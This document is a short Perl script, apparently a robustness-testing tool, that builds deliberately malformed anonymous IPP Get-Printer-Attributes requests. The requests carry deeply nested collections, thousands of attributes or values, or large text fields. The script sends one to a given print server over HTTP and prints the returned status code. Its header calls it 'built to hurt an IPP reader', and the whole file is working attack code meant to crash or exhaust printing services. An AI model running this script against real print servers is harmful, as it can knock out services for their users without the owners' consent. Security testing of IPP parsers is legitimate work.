#!/usr/bin/perl
# ipp_attack.pl HOST PORT PATH KIND COUNT
# Sends one anonymous Get-Printer-Attributes over plain HTTP, built to hurt
# an IPP reader, and prints the answer's status code ("none" when the
# connection closed without one).
#   nested: COUNT collections, each inside the one before
#   many:   COUNT small attributes
#   values: COUNT values of one attribute
#   large:  COUNT attributes of 500-byte texts
use strict;
use warnings;
use IO::Socket::INET;

my ($host, $port, $path, $kind, $count) = @ARGV;
die "usage: $0 HOST PORT PATH nested|many|values|large COUNT\n" unless defined $count;

sub attr { my ($tag, $name, $value) = @_; pack('Cn', $tag, length $name) . $name . pack('n', length $value) . $value }

my $uri = "ipp://$host:$port$path";
my $body = pack('CCnN', 2, 0, 0x000b, 1) . pack('C', 0x01)
  . attr(0x47, 'attributes-charset', 'utf-8')
  . attr(0x48, 'attributes-natural-language', 'en')
  . attr(0x45, 'printer-uri', $uri);
if ($kind eq 'nested') {
  $body .= pack('C', 0x04) . attr(0x34, 'media-col', '');
  for (1 .. $count - 1) { $body .= attr(0x4a, '', 'media-size') . attr(0x34, '', '') }
  $body .= attr(0x37, '', '') for 1 .. $count;
} elsif ($kind eq 'many') {
  $body .= pack('C', 0x04);
  $body .= attr(0x21, sprintf('x%d', $_), pack('N', $_)) for 1 .. $count;
} elsif ($kind eq 'values') {
  $body .= attr(0x44, 'requested-attributes', 'printer-name');
  $body .= attr(0x44, '', 'printer-name') for 2 .. $count;
} elsif ($kind eq 'large') {
  $body .= pack('C', 0x04);
  $body .= attr(0x41, sprintf('x%d', $_), 'x' x 500) for 1 .. $count;
} else {
  die "unknown kind $kind\n";
}
$body .= pack('C', 0x03);

my $s = IO::Socket::INET->new(PeerAddr => $host, PeerPort => $port, Proto => 'tcp', Timeout => 10)
  or do { print "none\n"; exit 0 };
$SIG{PIPE} = 'IGNORE';
my $head = "POST $path HTTP/1.1\r\nHost: $host:$port\r\nContent-Type: application/ipp\r\n"
  . "Content-Length: " . length($body) . "\r\nConnection: close\r\n\r\n";
my $data = $head . $body;
my $off = 0;
while ($off < length $data) {
  my $n = syswrite($s, $data, 65536, $off);
  last unless defined $n && $n > 0;
  $off += $n;
}
shutdown($s, 1);
my $answer = '';
while (sysread($s, my $chunk, 4096)) { $answer .= $chunk; last if length $answer > 64 }
print $answer =~ m{^HTTP/1\.[01] (\d{3})} ? "$1\n" : "none\n";
